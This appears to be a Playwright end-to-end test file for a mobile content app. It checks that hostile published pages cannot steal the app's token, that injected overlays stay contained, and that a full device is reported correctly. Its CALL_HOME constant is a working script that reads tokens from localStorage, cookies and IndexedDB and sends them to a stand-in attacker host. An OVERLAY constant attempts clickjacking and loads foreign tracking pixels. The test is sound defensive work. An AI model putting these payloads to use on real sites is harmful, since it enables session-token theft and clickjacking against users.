import type { BrowserContext, Locator, Page, Request } from 'playwright-core';
import { beforeAll, describe, expect, test } from 'vitest';
import { DEMO_IDS } from '../server/test-support';
import { appTestHooks, startApp } from './app-start';
import { E2E_ORIGIN } from './fixtures';
import type { AppShell } from './pages/app-shell';
import { ContentFolderScreen } from './pages/content-folder';

const app = appTestHooks();
/**
 * Set by `mainScreen`, or directly by the policy test. `openInBrowser` listens on it for the new
 * window, so a device must have been opened before that helper is called.
 */
let context: BrowserContext;

/** Where hostile markup sends what it finds; every request there is recorded and answered empty. */
const COLLECTOR = 'http://collector.attacker.test';
/**
 * A path without a host, so it resolves to the app's own origin. It is the counterpart of the
 * collector's pictures: this one must still load while those must not.
 */
const PROFILE_PICTURE = `/files/profiles/${DEMO_IDS.profile}/aldermoor-logo.png`;

/** A script that reads the app's storage and calls home with it, by every road a page has. */
const CALL_HOME = `<script>
(function () {
  var found = { origin: location.origin };
  try { found.token = localStorage.getItem('velmora.token'); } catch (e) { found.token = 'refused ' + e.name; }
  try { found.cookie = document.cookie; } catch (e) { found.cookie = 'refused'; }
  function report() {
    new Image().src = '${COLLECTOR}/image?' + encodeURIComponent(JSON.stringify(found));
    try { fetch('${COLLECTOR}/fetch', { method: 'POST', mode: 'no-cors', body: JSON.stringify(found) }); } catch (e) {}
  }
  // The settings database, where the app keeps its token.
  try {
    var opening = indexedDB.open('velmora-settings');
    opening.onsuccess = function () {
      try {
        var read = opening.result.transaction('settings', 'readonly').objectStore('settings').get('token');
        read.onsuccess = function () { found.stored = read.result; report(); };
        read.onerror = report;
      } catch (e) { found.stored = 'refused ' + e.name; report(); }
    };
    opening.onerror = function () { found.stored = 'refused'; report(); };
  } catch (e) { found.stored = 'refused ' + e.name; report(); }
  try {
    indexedDB.databases().then(function (list) {
      new Image().src = '${COLLECTOR}/stores?' + encodeURIComponent(list.map(function (d) { return d.name; }).join(','));
    });
  } catch (e) {}
  try { if (window.opener) window.opener.location = '${COLLECTOR}/opener'; } catch (e) {}
})();
</script>`;

/** Markup that tries to cover the whole app and to load pictures from elsewhere. */
const OVERLAY = `<div id="overlay" style="position: fixed; top: -3000px; left: -3000px; width: 9000px; height: 9000px; z-index: 2147483647; background: rgba(200, 0, 0, 0.6)">Overlay</div>
<p>Results of the year.</p>
<img id="own-picture" src="${PROFILE_PICTURE}" alt="Logo">
<img id="foreign-picture" src="${COLLECTOR}/pixel.png" srcset="${COLLECTOR}/pixel-2x.png 2x" alt="Pixel">
<p style="background-image: url(${COLLECTOR}/background.png)">Styled</p>
<div style="margin-left: -5000px; width: 20000px; height: 40px; background: navy">Wide</div>`;

/** Records every request the device makes to the collector, answering it with nothing. */
async function collect(device: BrowserContext): Promise<Request[]> {
  // Callers get this array while it is still empty and the route handler goes on filling it, so it
  // has to be read after the action under test.
  const collected: Request[] = [];
  // Routing on the context instead of one page also covers windows opened later, such as the
  // in-app browser's.
  await device.route(`${COLLECTOR}/**`, (route) => {
    collected.push(route.request());
    return route.fulfill({ status: 204, body: '' });
  });
  return collected;
}

async function mainScreen(options: { serviceWorker: boolean }): Promise<AppShell> {
  // Playwright fixes the service worker setting when a context is created, so each case needs a
  // new device and cannot switch the setting later.
  context = await app.newDevice('Android', { serviceWorkers: options.serviceWorker ? 'allow' : 'block' });
  const shell = await startApp(context);
  await shell.waitForScreen('app.main', '/app/main');
  if (options.serviceWorker) await shell.waitForOfflineReady();
  return shell;
}

/** Taps an item of "Latest News" whose page opens in the in-app browser, and answers that window once loaded. */
async function openInBrowser(shell: AppShell, id: string): Promise<Page> {
  const folder = new ContentFolderScreen(shell.page);
  await folder.openFolder(DEMO_IDS.folders.latestNews);
  // The wait starts before the tap and is awaited after it; started later, it could miss a window
  // that opens at once.
  const opened = context.waitForEvent('page');
  await folder.tap(id);
  const page = await opened;
  // By the load event the inline scripts of the page have run, so their attempts to send something
  // have already begun when the caller looks.
  await page.waitForLoadState('load');
  return page;
}

/**
 * The overlay shows inside the area and nowhere else: a tap just outside each edge of the area,
 * and on the app's own `control`, reaches the app, not the overlay.
 */
async function expectOverlayContained(page: Page, area: Locator, control: Locator): Promise<void> {
  await area.locator('#overlay').waitFor();
  // The screen slides in: measure where it comes to rest.
  await page.evaluate(() => Promise.all(document.getAnimations().map((animation) => animation.finished)));
  // Taken only after the animations have finished; measured during the slide, the points below
  // would belong to a place the area has already left.
  const box = await area.boundingBox();
  const target = await control.boundingBox();
  if (!box || !target) throw new Error('the area and the control must be shown');
  // With no known viewport the size becomes 0 by 0, which filters out every edge point and fails
  // the length check below instead of passing with nothing tested.
  const viewport = page.viewportSize() ?? { width: 0, height: 0 };
  // One point 2 pixels beyond the middle of each edge, keeping those inside the window. An area at
  // x 0, y 56, 400 wide in a window 400 wide loses the left (-2) and right (402) points but keeps
  // the top one at y 54.
  const outside = [
    { x: box.x + box.width / 2, y: box.y - 2 },
    { x: box.x + box.width / 2, y: box.y + box.height + 2 },
    { x: box.x - 2, y: box.y + box.height / 2 },
    { x: box.x + box.width + 2, y: box.y + box.height / 2 },
  ].filter(({ x, y }) => x >= 0 && y >= 0 && x < viewport.width && y < viewport.height);
  expect(outside.length).toBeGreaterThan(0);
  // The inside point comes first, at most 20 pixels below the top edge: 20 for an area 600 high,
  // 15 for one 30 high. That keeps it near the top even when the area is taller than the window.
  const points = [
    { x: box.x + box.width / 2, y: box.y + Math.min(box.height / 2, 20) },
    { x: target.x + target.width / 2, y: target.y + target.height / 2 },
    ...outside,
  ];
  // `elementFromPoint` gives the topmost element that would take a tap there, and `closest` also
  // counts descendants of the overlay as the overlay. A point where nothing is found counts as
  // false.
  const hits = await page.evaluate(
    (list) => list.map(({ x, y }) => Boolean(document.elementFromPoint(x, y)?.closest('#overlay'))),
    points,
  );
  // The leading true proves that the overlay is really on show; without it, a missing overlay
  // would satisfy all the other points. With two edge points left, the expected list is true,
  // false, false, false.
  expect(hits).toEqual([true, ...points.slice(1).map(() => false)]);
  // A trial click makes Playwright's checks, including that the control itself receives the
  // pointer, but does not press it, so the screen stays as it is.
  await control.click({ trial: true, timeout: 2000 });
}

describe('a web page the server serves outside the app', () => {
  let hostileId: string;
  beforeAll(async () => {
    // Not cacheable, so a tap opens the item in a separate window; the cacheable item further down
    // opens in the app's own viewer instead.
    const published = await app.server.admin.publishContent({
      title: 'Capital Markets Day',
      cacheable: false,
      priority: 10_000,
      pageBody: `<p id="hostile-text">Programme of the day</p>${CALL_HOME}`,
    });
    hostileId = published._id;
  });

  test.each([
    ['before the service worker is installed', false],
    ['with the service worker controlling the app', true],
  ])('cannot read the token or call home, %s', async (_case, serviceWorker) => {
    const shell = await mainScreen({ serviceWorker });
    const token = (await shell.readSetting('token')) as string;
    // A missing token would make the final comparison meaningless, so its presence is settled
    // first.
    expect(token).toEqual(expect.any(String));
    const collected = await collect(context);

    const page = await openInBrowser(shell, hostileId);
    // Seeing the text shows that the body was rendered, so an empty request list cannot come from
    // a blank page.
    await page.getByText('Programme of the day').waitFor();
    expect(new URL(page.url()).pathname).toMatch(/^\/files\/pages\//);
    // The script's last step tries to send the opener elsewhere; with no opener it has nothing to
    // act on. The origin check below confirms from the app's side that its page has stayed.
    expect(await page.evaluate(() => window.opener)).toBeNull();
    expect(collected.map((request) => request.url())).toEqual([]);
    expect(await shell.page.evaluate(() => location.origin)).toBe(E2E_ORIGIN);

    // The same page without the sandbox does call home with the token: the test can see a theft.
    await context.route(/\/files\/pages\//, async (route) => {
      const answer = await route.fetch();
      // Copied so that the header can be deleted without touching the answer's own object.
      // Everything else about the page stays the same, which ties the different outcome to this
      // one header.
      const headers = { ...answer.headers() };
      delete headers['content-security-policy'];
      await route.fulfill({ response: answer, headers });
    });
    // Set up before the reload that triggers it. The image request is the one to watch because it
    // carries the findings in its address.
    const theft = context.waitForEvent('request', (request) => request.url().startsWith(`${COLLECTOR}/image`));
    await page.reload();
    // The script percent-encodes its JSON, so a quotation mark arrives as %22; the address is
    // decoded before the token is looked for.
    expect(decodeURIComponent((await theft).url())).toContain(token);
  });
});

describe('server markup inside the app', () => {
  test('a position:fixed overlay in a cached page stays inside the viewer, and pictures from elsewhere are not loaded', async () => {
    const published = await app.server.admin.publishContent({
      title: 'Annual Results Overlay',
      cacheable: true,
      priority: 10_000,
      pageBody: OVERLAY,
    });
    const shell = await mainScreen({ serviceWorker: false });
    const collected = await collect(context);
    const folder = new ContentFolderScreen(shell.page);
    await folder.openFolder(DEMO_IDS.folders.latestNews);
    await folder.tap(published._id);
    await shell.waitForScreen('app.contentCachedWebViewer', `/app/content-cached-web-viewer/${published._id}`);
    // The `:not([aria-hidden])` part limits the match to a layer of this screen that is not marked
    // hidden.
    const viewer = shell.page.locator(
      '[data-screen="app.contentCachedWebViewer"]:not([aria-hidden]) [data-testid="cached-webviewer"]',
    );
    const back = shell.page.getByTestId('nav-back');
    await expectOverlayContained(shell.page, viewer, back);

    const own = viewer.locator('#own-picture');
    // The natural width is 0 until the picture has loaded and stays 0 if it fails. A positive
    // value shows that the app's own pictures survive the treatment that strips foreign ones.
    await expect.poll(() => own.evaluate((image: HTMLImageElement) => image.naturalWidth)).toBeGreaterThan(0);
    expect(await viewer.locator('#foreign-picture').getAttribute('src')).toBeNull();
    // Checked apart from `src`, because a browser can load a picture from `srcset` alone.
    expect(await viewer.locator('#foreign-picture').getAttribute('srcset')).toBeNull();
    // This also covers the styled paragraph, whose background picture has no attribute check of
    // its own.
    expect(collected.map((request) => request.url())).toEqual([]);
  });

  describe('with a privacy policy to accept', () => {
    beforeAll(() => app.restartServer({ privacyPolicyEnabled: true }));

    test('a position:fixed overlay in the policy stays inside its text and "Accept" can still be tapped', async () => {
      // `mainScreen` cannot be used here: it waits for the main screen, while this start stops at
      // the policy.
      context = await app.newDevice('iPhone', { serviceWorkers: 'block' });
      const collected = await collect(context);
      // Registered before the app starts, so that the profiles it fetches already carry the
      // overlay as their policy; all their other fields pass through unchanged.
      await context.route(`${E2E_ORIGIN}/api/content-feed-profiles`, async (route) => {
        const answer = await route.fetch();
        const profiles = (await answer.json()) as { privacyPolicy?: string }[];
        await route.fulfill({
          response: answer,
          json: profiles.map((profile) => ({ ...profile, privacyPolicy: `<h2>Policy</h2>${OVERLAY}` })),
        });
      });
      const shell = await startApp(context);
      await shell.waitForScreen('privacyPolicy', '/privacy-policy');
      const text = shell.page.getByTestId('privacy-policy-text');
      const accept = shell.page.getByTestId('privacy-policy-accept');
      await expectOverlayContained(shell.page, text, accept);
      expect(await text.locator('#foreign-picture').getAttribute('src')).toBeNull();
      expect(collected.map((request) => request.url())).toEqual([]);
      await accept.click();
      await shell.waitForScreen('app.main', '/app/main');
    });
  });
});

describe('a full device', () => {
  // Restarts without the policy option that the group above turned on; otherwise the start would
  // stop at the policy screen again.
  beforeAll(() => app.restartServer({}));

  test('"Save for Offline" with the quota used up says the device is full and keeps nothing', async () => {
    const shell = await mainScreen({ serviceWorker: false });
    const folder = new ContentFolderScreen(shell.page);
    const item = DEMO_IDS.content.annualReport2024;
    await folder.openFolder(
      DEMO_IDS.folders.financialReports,
      DEMO_IDS.folders.annualReports,
      DEMO_IDS.folders.annualReports2024,
    );
    await folder.card(item).waitFor();

    const usage = await shell.page.evaluate(async () => (await navigator.storage.estimate()).usage ?? 0);
    const cdp = await context.newCDPSession(shell.page);
    // Leaves 1024 bytes beyond what is already stored: a usage of 5,000,000 gives a quota of
    // 5,001,024. The usage is read after the folder is shown, so what was stored on the way there
    // is counted.
    await cdp.send('Storage.overrideQuotaForOrigin', { origin: E2E_ORIGIN, quotaSize: usage + 1024 });

    await folder.openMenu(item);
    expect(await folder.menuLabels(2)).toEqual(['Share Link', 'Save for Offline']);
    await folder.tapMenuButton('download');
    await shell.page
      .locator('ion-toast', { hasText: 'Annual Report 2024 could not be saved for offline use: this device is full.' })
      .waitFor();
    // `count()` does not wait, so this means something only after the failure message has
    // appeared.
    expect(await shell.page.locator('ion-toast', { hasText: 'is now available for offline use' }).count()).toBe(0);
    expect(await folder.savedBadge(item).count()).toBe(0);
    await expect.poll(() => folder.spinner(item).count()).toBe(0);

    // Leaving out `quotaSize` lifts the override. The menu must then still offer to save, which
    // shows that the item was not taken as stored.
    await cdp.send('Storage.overrideQuotaForOrigin', { origin: E2E_ORIGIN });
    await folder.openMenu(item);
    expect(await folder.menuLabels(2)).toEqual(['Share Link', 'Save for Offline']);
  });
});
